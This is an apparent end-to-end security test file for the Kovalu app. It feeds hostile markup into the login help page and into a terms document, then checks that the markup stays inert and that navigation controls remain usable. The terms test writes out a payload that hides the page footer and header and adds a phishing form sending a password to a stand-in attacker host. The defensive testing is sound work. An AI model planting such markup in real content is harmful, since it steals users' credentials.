/*
 * Brings hostile markup into the app by the same paths as real content: once as the answers of the
 * login help, once as the terms document that a signed-in user must agree to. Each test starts
 * `watch`, replaces one server answer by a fault with status 200, and walks to the page by clicks.
 * It then checks the markup and that the page's own controls are still there.
 */
import { readFileSync } from 'node:fs';
import { EVIL_HOST, MARKUP_ATTACKS } from '../../src/testing/markup-attacks';
import {
  expect,
  expectPage,
  LOCAL_URL,
  localStandIn,
  readStore,
  seedStore,
  test,
} from '../helpers';
import { liveFindings, watch } from './sinks';

test.beforeEach(async () => {
  await localStandIn.reset();
});

test('the login help answers show every attack harmlessly and the page keeps its footer', async ({
  page,
}) => {
  const seen = await watch(page);
  // Starts from the real English dictionary and swaps one list in it, so the other texts of the
  // app stay as they are and the buttons can be found by name.
  const dictionary = JSON.parse(readFileSync('src/assets/i18n/en.json', 'utf8')) as {
    HelpPage: { content: { LOGIN: unknown[] } };
  };
  dictionary.HelpPage.content.LOGIN = MARKUP_ATTACKS.map((attack) => ({
    question: attack.name,
    answer: attack.payload,
  }));
  await localStandIn.fault({
    method: 'GET',
    path: '/content-cdn/documents/language/en.json',
    status: 200,
    body: dictionary,
  });
  await page.goto('/');
  const landing = await expectPage(page, 'page-value-prop');
  await landing.getByRole('button', { name: 'Log in now' }).click();
  const login = await expectPage(page, 'page-login');
  await login.locator('[data-test="help-link"]').click();
  const help = await expectPage(page, 'page-login-help');
  // Makes sure that all attacks were really rendered, since a missing answer would leave nothing
  // to find.
  await expect(help.locator('[data-test="help-topic"]')).toHaveCount(MARKUP_ATTACKS.length);
  await page.waitForTimeout(300);
  expect(await liveFindings(page, 'page-login-help .qor-help__answer')).toEqual([]);
  await expect(help.locator('ion-footer')).toBeVisible();
  await expect(help.getByRole('button', { name: 'Back' })).toBeVisible();
  expect(seen.dialogs).toEqual([]);
  expect(seen.outside).toEqual([]);
});

test('a terms document with a style sheet and a phishing form, through the terms road', async ({
  page,
}) => {
  const seen = await watch(page);
  // The user is fetched from the server with the same token that is stored, so the two entries
  // belong together.
  const answer = await fetch(`${LOCAL_URL}/api/users/me`, {
    headers: { authorization: 'stand-in-token-terms' },
  });
  await seedStore(page, { AccessToken: 'stand-in-token-terms', User: await answer.json() });
  const payload =
    '<style>ion-footer, ion-header { display: none !important }</style>' +
    `<form action="https://${EVIL_HOST}/collect"><input type="password" name="p">` +
    '<button>Sign in</button></form><p>Terms of use of the Kovalu app</p>';
  // The prefix match catches whichever document below this folder the app asks for.
  await localStandIn.fault({
    method: 'GET',
    path: '/content-cdn/documents/terms/',
    match: 'prefix',
    status: 200,
    body: { title: 'Terms', last_updated: 'today', sub_title: 'Terms', content: payload },
  });
  await page.goto('/');
  const modal = page.locator('ion-modal page-in-app-terms');
  await expect(modal).toBeVisible();
  await modal.getByRole('button', { name: 'View Terms and Conditions' }).click();
  const terms = page.locator('page-terms-modal');
  await expect(terms.getByText('Terms of use of the Kovalu app')).toBeVisible();
  expect(await liveFindings(page, 'page-terms-modal .qor-legal__body')).toEqual([]);
  await expect(terms.getByRole('button', { name: 'Back' })).toBeVisible();
  await terms.getByRole('button', { name: 'Back' }).click();
  await expect(terms).toHaveCount(0);
  // The style sheet in the payload tries to hide footers, and leaving the document must bring the
  // user back to a usable agree button.
  await expect(modal.locator('.qor-terms__button--agree')).toBeVisible();
  expect(await readStore(page, 'AccessToken')).toBe('stand-in-token-terms');
  expect(seen.dialogs).toEqual([]);
  expect(seen.outside).toEqual([]);
});
